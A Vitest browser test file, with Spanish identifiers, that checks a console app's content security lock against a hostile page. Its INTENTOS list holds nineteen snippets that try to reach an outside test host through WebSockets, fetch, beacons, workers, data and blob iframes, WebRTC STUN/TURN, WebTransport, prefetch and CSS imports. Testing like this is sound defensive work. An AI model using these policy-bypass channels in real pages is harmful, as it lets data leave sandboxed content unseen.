// The window's lock against a hostile page, in the real browser: nothing leaves the page except
// through the channel, and the page never moves away from the console's files.
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { iniciarServicio, type Servicio } from '../servicio';
import { abrirVentana, lineasPropias, type VentanaDePrueba } from './abrir';
import { iniciarAfuera, DIRECCION_AFUERA, type Afuera } from './afuera';
import { borrarTemporales } from './temporal';

// Registered first, so it runs after every other closing hook: the profiles go last.
afterAll(borrarTemporales);

let s: Servicio;
let a: Afuera;
let w: VentanaDePrueba;

beforeAll(async () => {
  s = await iniciarServicio();
  a = await iniciarAfuera();
  w = await abrirVentana(s.host);
});
afterAll(async () => { await w?.cerrar(); await a?.cerrar(); await s?.cerrar(); });
beforeEach(() => { a.contactos.length = 0; w.lineas.length = 0; });

const espera = (ms: number) => new Promise((f) => setTimeout(f, ms));

/**
 * What a page's script can try, as source run in the page with T (tcp host:port) and U (udp host:port).
 * Each gives once its attempt has had time to go out (or throws, which counts as refused).
 */
const INTENTOS: { caso: string; guion: string }[] = [
  { caso: 'a WebSocket', guion: `new WebSocket('ws://' + T + '/ws')` },
  { caso: 'a secure WebSocket', guion: `new WebSocket('wss://' + T + '/wss')` },
  { caso: 'a fetch', guion: `fetch('http://' + T + '/fetch').catch(() => 0)` },
  { caso: 'a beacon', guion: `navigator.sendBeacon('http://' + T + '/beacon', 'x')` },
  { caso: 'an event source', guion: `new EventSource('http://' + T + '/sse')` },
  { caso: 'an image', guion: `Object.assign(new Image(), { src: 'http://' + T + '/img' })` },
  { caso: 'a WebSocket from a worker', guion: `new Worker(URL.createObjectURL(new Blob(["new WebSocket('ws://" + T + "/worker')"], { type: 'text/javascript' })))` },
  { caso: 'a fetch from a worker', guion: `new Worker(URL.createObjectURL(new Blob(["fetch('http://" + T + "/worker-fetch')"], { type: 'text/javascript' })))` },
  { caso: 'a WebSocket from a data: worker', guion: `new Worker('data:text/javascript,' + encodeURIComponent("new WebSocket('ws://" + T + "/data-worker')"))` },
  { caso: 'a WebSocket from a shared worker', guion: `new SharedWorker(URL.createObjectURL(new Blob(["new WebSocket('ws://" + T + "/shared')"], { type: 'text/javascript' })))` },
  { caso: 'a WebSocket from an embedded frame', guion: `document.body.appendChild(Object.assign(document.createElement('iframe'), { srcdoc: "<script>new WebSocket('ws://" + T + "/srcdoc')<\/script>" }))` },
  { caso: 'a WebSocket from a data: frame', guion: `document.body.appendChild(Object.assign(document.createElement('iframe'), { src: 'data:text/html,' + encodeURIComponent("<script>new WebSocket('ws://" + T + "/data-frame')<\/script>") }))` },
  { caso: 'a WebSocket from a blob: frame', guion: `document.body.appendChild(Object.assign(document.createElement('iframe'), { src: URL.createObjectURL(new Blob(["<script>new WebSocket('ws://" + T + "/blob-frame')<\/script>"], { type: 'text/html' })) }))` },
  { caso: 'a WebSocket from a frame written by the page', guion: `(() => { const f = document.body.appendChild(document.createElement('iframe')); f.contentWindow.eval("new WebSocket('ws://" + T + "/escrito')"); })()` },
  { caso: 'WebRTC to a STUN server', guion: `(async () => { const p = new RTCPeerConnection({ iceServers: [{ urls: 'stun:' + U }] }); p.createDataChannel('d'); await p.setLocalDescription(await p.createOffer()); })()` },
  { caso: 'WebRTC to a TURN server over TCP', guion: `(async () => { const p = new RTCPeerConnection({ iceServers: [{ urls: 'turn:' + T + '?transport=tcp', username: 'u', credential: 'c' }] }); p.createDataChannel('d'); await p.setLocalDescription(await p.createOffer()); })()` },
  { caso: 'WebTransport', guion: `new WebTransport('https://' + U + '/wt').ready.catch(() => 0)` },
  { caso: 'a prefetch link', guion: `document.head.appendChild(Object.assign(document.createElement('link'), { rel: 'prefetch', href: 'http://' + T + '/prefetch' }))` },
  { caso: 'a style sheet and a font', guion: `document.head.appendChild(Object.assign(document.createElement('style'), { textContent: "@import url('http://" + T + "/css'); @font-face { font-family: x; src: url('http://" + T + "/font') } body { font-family: x }" }))` },
];

describe('nothing leaves the page except through the channel', () => {
  it("keeps the console's own scripts, styles and fonts working under the lock", async () => {
    const p = w.v.pagina;
    await p.evaluate(() => document.fonts.ready);
    const visto = await p.evaluate(() => ({
      motor: typeof (window as unknown as { GB?: unknown }).GB,
      fuentes: document.fonts.check('12px "Press Start 2P"') && [...document.fonts].some((f) => f.status === 'loaded'),
      estilo: getComputedStyle(document.querySelector('.consola')!).display !== 'inline',
    }));
    expect(visto).toEqual({ motor: 'object', fuentes: true, estilo: true });
    expect(w.consola.some((l) => l.startsWith('consola lista'))).toBe(true);
    expect(w.consola.filter((l) => /Content Security Policy|Refused to/i.test(l))).toEqual([]);
  });

  it.each(INTENTOS)('$caso reaches nobody', async ({ guion }) => {
    await w.v.pagina.evaluate(([g, t, u]) => {
      try { (0, eval)(`(T, U) => ${g}`)(t, u); } catch { /* refused at once */ }
    }, [guion, DIRECCION_AFUERA + ':' + a.tcp, DIRECCION_AFUERA + ':' + a.udp] as const);
    await espera(1500);
    expect(a.contactos).toEqual([]);
  });
});
